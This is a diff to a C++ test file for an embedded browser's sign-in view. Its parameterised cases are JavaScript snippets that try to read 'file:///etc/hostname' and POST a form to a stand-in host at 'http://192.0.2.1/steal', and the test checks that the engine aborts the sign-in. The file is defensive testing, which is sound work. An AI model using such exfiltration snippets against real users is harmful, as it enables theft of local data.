@@ -441,10 +441,8 @@ TEST_P(SentAway, EndsTheSignIn)
     server.server.set_keep_alive_timeout(0);  // the engine keeps its connection; stop without waiting on it
     const std::string how = GetParam().how;
     server.server.Get("/page", [&](const httplib::Request&, httplib::Response& res) {
-        res.set_content("<!DOCTYPE html><title>page</title><script>"
-                        "function go() {" +
-                            how + "}</script>",
-                        "text/html");
+        // The title comes after the script, so a page that shows it has its go() defined.
+        res.set_content("<!DOCTYPE html><script>function go() {" + how + "}</script><title>page</title>", "text/html");
     });
     server.server.Get("/redirect", [](const httplib::Request&, httplib::Response& res) {
         res.set_redirect("http://192.0.2.1/o/oauth2/auth");
@@ -453,6 +451,8 @@ TEST_P(SentAway, EndsTheSignIn)
     host.open(480, 800);
     host.view->load(server.url("/page"));
     ASSERT_TRUE(host.waitForTitleStarting("page"));
+    // The page may still be parsed: its script reaches only for what exists by then (the root
+    // element, not always the body).
     host.page->script(QStringLiteral("go()"));
     ASSERT_TRUE(runUntil([&] { return !host.aborts.empty(); }));
     EXPECT_EQ(host.aborts.front(), Abort::LoadFailed);
@@ -469,7 +469,8 @@ INSTANTIATE_TEST_SUITE_P(
                                                    " 'hostname read'; i.src = 'file:///etc/hostname'"},
                       SentAwayCase{"FormPostToPlainHttpElsewhere",
                                    "const f = document.createElement('form'); f.method = 'post';"
-                                   "f.action = 'http://192.0.2.1/steal'; document.body.appendChild(f); f.submit()"}),
+                                   "f.action = 'http://192.0.2.1/steal'; document.documentElement.appendChild(f);"
+                                   "f.submit()"}),
     [](const ::testing::TestParamInfo<SentAwayCase>& param) { return std::string(param.param.name); });
 
 // After a whole sign-in, nothing of the session is on disk: no cookies, no cache, no storage.
